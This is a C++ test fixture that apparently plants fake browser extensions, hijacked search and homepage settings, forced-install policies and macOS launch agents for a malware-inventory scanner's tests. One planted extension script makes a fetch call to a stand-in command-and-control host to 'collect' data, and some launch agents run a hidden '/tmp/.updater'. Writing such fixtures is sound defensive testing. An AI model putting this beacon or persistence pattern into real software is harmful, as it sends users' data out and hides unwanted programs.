// SPDX-License-Identifier: GPL-3.0-or-later
#include "InventoryHome.h"

#include <QDir>

namespace {
using namespace InventoryHome;

// Builds a minimal manifest-version-3 extension manifest as UTF-8. The name and version are put in
// by QString::arg without any JSON escaping.
QByteArray Manifest(const QString& name, const QString& version) {
    return QStringLiteral(R"({"manifest_version": 3, "name": "%1", "version": "%2"})")
        .arg(name, version)
        .toUtf8();
}

// Lays out an unpacked extension at PROFILE/Extensions/ID/1.0_0/ with a version-1.0 manifest and
// one background script. `profile` must end in '/' because it is joined to the rest by plain
// concatenation.
void ChromiumExtension(TestHome& home, const QString& profile, const QString& id,
                       const QString& name, const QByteArray& code = "console.log(1);") {
    const QString folder = profile + QStringLiteral("Extensions/") + id + QStringLiteral("/1.0_0/");
    home.WriteFile(folder + QStringLiteral("manifest.json"), Manifest(name, QStringLiteral("1.0")));
    home.WriteFile(folder + QStringLiteral("background.js"), code);
}

// Writes below the machine folder rather than inside the home. It creates any missing parent
// folders first and truncates an existing file.
void WriteMachineFile(const TestHome& home, const QString& relative, const QByteArray& content) {
    const QString path = Machine(home) + u'/' + relative;
    QDir().mkpath(QFileInfo(path).absolutePath());
    QFile file(path);
    file.open(QIODevice::WriteOnly | QIODevice::Truncate);
    file.write(content);
}

// Plants the profiles of the extension-based browsers. kAdware ends up in the kChromeLinux
// profile, the snap profile and the kEdgeFlatpak profile, and is also named by the machine-wide
// external file. kBadC2 is planted twice, and only the kChromeMac copy carries the network-calling
// script.
void PlantChromium(TestHome& home) {
    const QString chromeMac = kChromeMac + QStringLiteral("Default/");
    ChromiumExtension(home, chromeMac, kClean, QStringLiteral("Clean Notes"));
    ChromiumExtension(home, chromeMac, kBadC2, QStringLiteral("Tab Helper"),
                      "fetch('https://api.bad-c2.example/collect');");
    home.WriteFile(chromeMac + QStringLiteral("Preferences"),
                   R"({"homepage": "https://www.example.org/", "browser": {"window": 1},
 "default_search_provider_data": {"template_url_data": {"keyword": "s",
  "short_name": "Search", "url": "https://find.hijack.example/q?s={searchTerms}"}},
 "profile": {"created": 13370000000000001}})");
    ChromiumExtension(home, kChromeLinux + QStringLiteral("Profile 1/"), kAdware,
                      QStringLiteral("Coupon Buddy"));
    // An empty JSON object gives this profile a Preferences file that holds no settings.
    home.WriteFile(kChromeLinux + QStringLiteral("Profile 1/Preferences"), "{}");

    const QString snap = kChromiumSnap + QStringLiteral("Default/");
    ChromiumExtension(home, snap, kAdware, QStringLiteral("Coupon Buddy"));
    ChromiumExtension(home, snap, kBadC2, QStringLiteral("Tab Helper"));
    // The sideloaded extension sits in the home, outside any profile. The snap Preferences below
    // point to it by the absolute path kSystemHome + "/dev/helper", which only lands on this file
    // because Plant put the home at kSystemHome below the machine folder.
    home.WriteFile(QStringLiteral("dev/helper/manifest.json"),
                   Manifest(QStringLiteral("Search Helper"), QStringLiteral("0.3")));
    // Registers two settings entries. kSideloaded gets an absolute path, while kAdware gets the
    // profile-relative "ID/1.0_0", which matches the folder ChromiumExtension just wrote.
    home.WriteFile(snap + QStringLiteral("Preferences"),
                   QStringLiteral(R"({"extensions": {"settings": {
  "%1": {"location": 4, "path": "%2"},
  "%3": {"location": 1, "path": "%3/1.0_0"}}}})")
                       .arg(kSideloaded, kSystemHome + QStringLiteral("/dev/helper"), kAdware)
                       .toUtf8());

    ChromiumExtension(home, kBrave + QStringLiteral("Default/"), kClean,
                      QStringLiteral("Clean Notes"));
    ChromiumExtension(home, kEdgeFlatpak + QStringLiteral("Default/"), kAdware,
                      QStringLiteral("Coupon Buddy"));
    // The external file names its extension only through its file name, since kChromiumExternal
    // ends in kAdware's id; its content holds just an update URL.
    WriteMachineFile(home, kChromiumExternal,
                     R"({"external_update_url": "https://clients2.google.com/service/update2/crx"})");
}

void PlantFirefox(TestHome& home) {
    // This profiles.ini lists only the ESR profile. The kFirefoxFlatpak profile below is not
    // listed in any profiles.ini.
    home.WriteFile(kFirefoxEsr + QStringLiteral("profiles.ini"),
                   "[Profile0]\nName=default-esr\nIsRelative=1\nPath=ab12.default-esr\n");
    const QString esr = kFirefoxEsr + QStringLiteral("ab12.default-esr/");
    home.WriteFile(esr + QStringLiteral("prefs.js"),
                   "// Mozilla User Preferences\n"
                   "user_pref(\"browser.startup.homepage\", \"https://start.hijack.example/\");\n"
                   "user_pref(\"browser.tabs.warnOnClose\", false);\n");
    // The add-on is installed as a folder named by its id, and its manifest declares that same id.
    home.WriteFile(esr + QStringLiteral("extensions/") + kFirefoxAdware +
                       QStringLiteral("/manifest.json"),
                   R"({"manifest_version": 2, "name": "Coupons", "version": "2.1",
                       "browser_specific_settings": {"gecko": {"id": "coupons@adware.example"}}})");
    const QString flatpak = kFirefoxFlatpak + QStringLiteral("cd34.default-release/");
    home.WriteFile(flatpak + QStringLiteral("prefs.js"), "user_pref(\"a\", 1);\n");
    home.WriteFile(QStringLiteral("dev/coupons/manifest.json"),
                   R"({"manifest_version": 2, "name": "Coupons", "version": "2.2"})");
    // A plain file named by the add-on id whose single line is an absolute path to its twin in
    // dev/coupons. Like the sideloaded path above, it resolves only below the machine folder.
    home.WriteFile(flatpak + QStringLiteral("extensions/") + kFirefoxAdware,
                   kSystemHome.toUtf8() + "/dev/coupons\n");
}

void PlantPolicies(const TestHome& home) {
    // Each forcelist entry takes the form "ID;UPDATE_URL": one for kForced and one for kClean.
    WriteMachineFile(home, kChromePolicy,
                     QStringLiteral(R"({"ExtensionInstallForcelist": ["%1;https://u.example/x",
  "%2;https://clients2.google.com/service/update2/crx"],
 "DefaultSearchProviderSearchURL": "https://policy.hijack.example/?q={searchTerms}",
 "HomepageLocation": "https://intranet.example/"})")
                         .arg(kForced, kClean)
                         .toUtf8());
    WriteMachineFile(home, kFirefoxPolicy, R"({"policies": {
  "ExtensionSettings": {"forced@adware.example": {"installation_mode": "force_installed",
    "install_url": "https://addons.example/forced.xpi"}},
  "Homepage": {"URL": "https://ff.hijack.example/"}}})");
}

void PlantLaunchAgents(TestHome& home) {
    // Agents "one" and "two" run a program in /tmp, while "three" runs /usr/bin/true.
    for (const char* name : {"one", "two", "three"}) {
        const QByteArray program = QByteArray(name) == "three" ? "/usr/bin/true" : "/tmp/.updater";
        home.WriteFile(QStringLiteral("Library/LaunchAgents/com.adload.%1.plist")
                           .arg(QLatin1String(name)),
                       "<plist><dict><key>Program</key><string>" + program +
                           "</string></dict></plist>");
    }
}
} // namespace

QString InventoryHome::Machine(const TestHome& home) {
    // Pure string concatenation that creates nothing, so it names the same folder before and after
    // Plant.
    return home.Path() + QStringLiteral("/machine");
}

void InventoryHome::Plant(TestHome& home) {
    // The home lies on the machine's disk, as it does on a disk mounted for a rescue scan, so that
    // the absolute paths the browsers wrote name places of that disk.
    const QString machine = Machine(home);
    // Creates the relocated home's Application Support folder before the new folders object is
    // built from it.
    QDir().mkpath(machine + kSystemHome + QStringLiteral("/Library/Application Support"));
    // Keeps the resources path from the old folders object. It moves the home, library and system
    // folders below the machine folder and makes the machine folder the system root. This happens
    // before any Plant helper runs.
    home.folders = SpecialFolders::Build(machine + kSystemHome, home.folders.resources.NativePath(),
                                         machine + QStringLiteral("/Library"),
                                         machine + QStringLiteral("/System"))
                       .WithSystemRoot(machine);
    QDir().mkpath(home.PathOf(QStringLiteral("Library/Application Support")));
    QDir().mkpath(home.PathOf(QStringLiteral(".Trash")));
    // Limits the Trash folder to owner read, write and execute.
    QFile::setPermissions(home.PathOf(QStringLiteral(".Trash")),
                          QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ExeOwner);
    PlantChromium(home);
    PlantFirefox(home);
    PlantPolicies(home);
    PlantLaunchAgents(home);
}
